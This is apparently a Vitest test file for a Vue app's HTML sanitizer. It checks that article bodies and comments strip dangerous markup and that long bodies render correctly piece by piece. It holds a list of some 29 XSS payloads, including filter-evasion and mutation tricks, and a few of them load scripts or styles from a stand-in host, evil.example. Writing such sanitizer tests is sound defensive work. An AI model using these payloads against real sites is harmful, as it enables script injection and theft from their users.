// @vitest-environment jsdom
import { afterEach, describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { nextTick } from 'vue'
import ArticleBody from './ArticleBody.vue'
import CommentRow from './CommentRow.vue'
import { commentView } from '../../pages/shiye/lib/common'
import { articlePieces, sanitizeArticle, sanitizePiece } from './richText'
import { screenKey } from '../../js/screen'

// Each payload tries to set window.__xss; none may, and no dangerous markup may remain.
const payloads: [string, string][] = [
  ['script tag', '<script>window.__xss=1</script><p>ok</p>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['img onerror', '<img src="x" onerror="window.__xss=1">'],
  ['body onload', '<body onload="window.__xss=1"><p>x</p></body>'],
  ['uppercase handler', '<P ONCLICK="window.__xss=1">x</P>'],
  ['javascript: link', '<a href="javascript:window.__xss=1">tap</a>'],
  ['entity-encoded javascript: link', '<a href="&#106;avascript:window.__xss=1">tap</a>'],
  ['javascript: with spaces and tabs', '<a href=" java\tscript:window.__xss=1">tap</a>'],
  ['data: html link', '<a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX194c3M9MTwvc2NyaXB0Pg==">tap</a>'],
  ['svg onload', '<svg onload="window.__xss=1"><circle r="4"/></svg>'],
  ['svg script', '<svg><script>window.__xss=1</script></svg>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="javascript:window.__xss=1"/><text>x</text></a></svg>',
  ],
  ['math trick', '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>'],
  ['iframe javascript', '<iframe src="javascript:window.__xss=1"></iframe>'],
  ['object data', '<object data="javascript:window.__xss=1"></object>'],
  ['embed', '<embed src="javascript:window.__xss=1">'],
  ['form action', '<form action="javascript:window.__xss=1"><button>go</button></form>'],
  ['button formaction', '<button formaction="javascript:window.__xss=1">go</button>'],
  ['css expression', '<p style="width: expression(window.__xss=1)">x</p>'],
  ['css url javascript', '<div style="background:url(javascript:window.__xss=1)">x</div>'],
  ['style tag import', '<style>@import "https://evil.example/x.css"; p{color:red}</style><p>x</p>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1">'],
  ['base href', '<base href="javascript:/"><a href="x">x</a>'],
  ['link import', '<link rel="import" href="https://evil.example/x.html">'],
  ['unclosed attribute', '<img src="x" alt="a onerror=window.__xss=1'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">'],
  ['template', '<template><img src=x onerror="window.__xss=1"></template>'],
  ['srcset', '<img srcset="javascript:window.__xss=1 1x">'],
]

/**
 * One selector list, so a single querySelectorAll finds a forbidden element at whatever depth. It
 * must stay within what FORBID_TAGS in richText.ts drops, as an element let through on purpose
 * would fail here.
 */
const DANGEROUS_TAGS =
  'script,iframe,object,embed,form,button,svg,math,style,meta,base,link,template,noscript'

/**
 * Looks at the resulting DOM instead of the HTML string, so markup that the parser repaired or
 * decoded is judged as the page holds it: an address written as &#106;avascript: would show up
 * here as javascript:. It covers the descendants of root, not root itself.
 */
function assertSafe(root: Element) {
  expect(root.querySelectorAll(DANGEROUS_TAGS)).toHaveLength(0)
  for (const el of root.querySelectorAll('*'))
    for (const attr of Array.from(el.attributes)) {
      expect(attr.name, `${el.tagName} ${attr.name}`).not.toMatch(/^on/i)
      expect(['srcdoc', 'formaction', 'action', 'srcset']).not.toContain(attr.name)
      expect(attr.value, `${el.tagName} ${attr.name}`).not.toMatch(/javascript:|data:text|expression\(/i)
    }
}

afterEach(() => {
  // The global outlives a test, so a payload that managed to set it would otherwise fail the tests
  // that follow as well.
  delete (window as any).__xss
})

describe('article bodies', () => {
  it.each(payloads)('neutralise %s', async (_name, html) => {
    // Attached to the document, since some elements act only once connected, a script or an iframe
    // for example; that is also why the wrapper is unmounted at the end.
    const w = mount(ArticleBody, { props: { html }, attachTo: document.body })
    await new Promise((r) => setTimeout(r, 20))
    assertSafe(w.element)
    expect((window as any).__xss).toBeUndefined()
    w.unmount()
  })

  it('keep headings, lists, tables, links and pictures, pictures after the first lazy, at the backend’s address', () => {
    const out = document.createElement('div')
    out.innerHTML = sanitizeArticle(
      '<h2>标题</h2><ul><li>一</li></ul><table><tr><td>格</td></tr></table>' +
        '<p style="text-align:center">居中</p><a href="https://example.org/a">链接</a>' +
        '<img src="/img/news/a.svg?t=x" width="2000" height="900" alt="图"><img src="/img/news/b.svg" width="50%" height="10">',
    )
    expect(out.querySelector('h2')?.textContent).toBe('标题')
    expect(out.querySelector('li')?.textContent).toBe('一')
    expect(out.querySelector('td')?.textContent).toBe('格')
    expect(out.querySelector('p')?.getAttribute('style')).toBe('text-align:center')
    expect(out.querySelector('a')?.getAttribute('href')).toBe('https://example.org/a')
    const [first, second] = Array.from(out.querySelectorAll('img'))
    expect(first.getAttribute('src')).toBe('https://api.quil.test/img/news/a.svg?t=x')
    // whole sizes stay (they keep the box), others go
    expect([first.getAttribute('width'), first.getAttribute('height')]).toEqual(['2000', '900'])
    // The 50% is not a whole number, so both sizes go, even the valid height of 10: one size alone
    // gives no box. The first picture's 2000 and 900 match one to five digits and stay.
    expect([second.hasAttribute('width'), second.hasAttribute('height')]).toEqual([false, false])
    // Order in the body decides: the counter in richText.ts starts at 0 for this call, so the
    // first picture takes eager and the next, at 1, takes lazy.
    expect([first.getAttribute('loading'), second.getAttribute('loading')]).toEqual(['eager', 'lazy'])
  })

  it.each([
    ['not a text', null],
    ['broken markup', '<p><b>粗<i>斜</p></div><<>>'],
    ['a megabyte of text', `<p>${'长文'.repeat(262144)}</p>`],
  ])('render %s without failing', (_what, html) => {
    expect(() => sanitizeArticle(html)).not.toThrow()
    expect(typeof sanitizeArticle(html)).toBe('string')
  })

  // Bodies the cut must not break: each comes apart, is made safe piece by piece and must read
  // exactly as the whole body made safe at once (a cut inside an element would not).
  const para = (i: number) => `<p>第${i}段${'文'.repeat(40)}</p>`
  const paras = (n: number) => Array.from({ length: n }, (_, i) => para(i)).join('')
  it.each([
    ['paragraphs', paras(30)],
    ['paragraphs with pictures', paras(30).replaceAll('</p>', '</p><img src="/img/news/p.svg">')],
    [
      'nested lists and tables',
      `<ul><li>${paras(6)}<ol><li>${paras(6)}</li></ol></li></ul><table><tr><td>${paras(8)}</td></tr></table>${paras(10)}`,
    ],
    ['end tags left out inside a table', `<table><tr><td>${paras(8)}<td>格</table>${paras(10)}`],
    [
      'a comment and a script holding end tags',
      `<div>${paras(6)}<!-- </div> -->${paras(6)}<script>"</div>"</script>${paras(6)}</div>${paras(6)}`,
    ],
    ['quoted ">" in attributes', paras(20).replaceAll('<p>', '<p title="a > b" data-x=\'</p>\'>')],
    ['inline text between blocks', `${paras(6)}正文<b>粗</b>接着${paras(6)}<i>斜</i>${paras(6)}`],
    ['a paragraph never closed', `${paras(6)}<p>${'字'.repeat(400)}${paras(6)}`],
    ['an unfinished tag at the end', `${paras(10)}<p title="x`],
    ['an unclosed comment', `${paras(6)}<!-- ${paras(6)}`],
    ['upper-case tags', paras(20).toUpperCase()],
  ])('cut %s without changing what they show', (_what, html) => {
    const pieces = [...articlePieces(html, 300)]
    expect(pieces.join('')).toBe(html)
    const pictures = { n: 0 }
    expect(pieces.map((p, i) => sanitizePiece(p, i === 0, pictures)).join('')).toBe(sanitizeArticle(html))
  })

  it('cut a long body after block elements only, into pieces of about the size asked', () => {
    const html = `${paras(20)}<b>粗</b>${paras(20)}`
    const pieces = [...articlePieces(html, 300)]
    expect(pieces.length).toBeGreaterThan(5)
    for (const p of pieces.slice(0, -1)) {
      expect(p).toMatch(/<\/p>$/)
      expect(p.length).toBeGreaterThanOrEqual(300)
      expect(p.length).toBeLessThan(300 + para(0).length)
    }
    expect([...articlePieces('<p>短</p>', 300)]).toEqual(['<p>短</p>'])
    expect([...articlePieces(null)]).toEqual([])
  })

  it('draw a long body piece by piece: every piece made safe, the whole text there in order, one eager picture', async () => {
    const body = (i: number) => `<p>第${i}段${'文'.repeat(400)}</p><img src="/img/news/p${i}.svg">`
    const attacks = payloads.map(([, html]) => html).join('')
    const html = Array.from({ length: 41 }, (_, i) => body(i)).join('') + attacks
    // inside a window, whose timers space the pieces out
    const win = { setTimeout: (f: () => void, ms: number) => setTimeout(f, ms), clearTimeout }
    const w = mount(ArticleBody, {
      props: { html },
      attachTo: document.body,
      global: { provide: { [screenKey as symbol]: { win } } },
    })
    const el = w.find('[data-test=article-body]').element
    await nextTick()
    expect(el.children.length).toBe(1)
    await new Promise((r) => setTimeout(r, 200))
    expect(el.children.length).toBeGreaterThan(5)
    assertSafe(el)
    await new Promise((r) => setTimeout(r, 20))
    expect((window as any).__xss).toBeUndefined()
    const at = Array.from({ length: 41 }, (_, i) => el.textContent!.indexOf(`第${i}段`))
    expect(at.every((a, i) => a >= 0 && (i === 0 || a > at[i - 1]))).toBe(true)
    const drawn = el.innerHTML.replace(/<div[^>]*>|<\/div>|<!--.*?-->/g, '')
    expect(drawn === sanitizeArticle(html), 'the body drawn is the whole body made safe').toBe(true)
    const loading = Array.from(el.querySelectorAll('img')).map((img) => img.getAttribute('loading'))
    expect(loading.filter((l) => l === 'eager')).toHaveLength(1)
    expect(loading[0]).toBe('eager')
    // A body given while another is being drawn replaces it whole; a short one reserves no height.
    await w.setProps({ html: html.replace('第0段', '新的第0段') })
    await w.setProps({ html: '<p>短文</p>' })
    await new Promise((r) => setTimeout(r, 100))
    expect(el.textContent).toBe('短文')
    expect(el.classList.contains('drawing')).toBe(false)
    w.unmount()
  })

  it('hand a tapped link to the screen instead of following it', async () => {
    const w = mount(ArticleBody, { props: { html: '<a href="https://example.org/x">去</a>' } })
    await w.find('a').trigger('click')
    expect(w.emitted('link')).toEqual([['https://example.org/x']])
  })
})

describe('comment text', () => {
  it.each(payloads)('shows %s as text', (_name, content) => {
    const c = commentView({ id: 1, nickName: '<b>名</b>', content, isFullText: true }, (t) => t)!
    const w = mount(CommentRow, { props: { comment: c, open: false } })
    // text() trims, so the expected value is trimmed too. Every payload is shorter than the 140
    // characters of CUT, so folding leaves it whole although open is false.
    expect(w.find('[data-test=comment-content]').text()).toBe(content.trim())
    expect(w.find('[data-test=comment-name]').text()).toBe('<b>名</b>')
    // Counts elements, not text nodes: zero means that the markup stayed plain characters.
    expect(w.find('[data-test=comment-content]').element.children).toHaveLength(0)
    expect((window as any).__xss).toBeUndefined()
  })
})
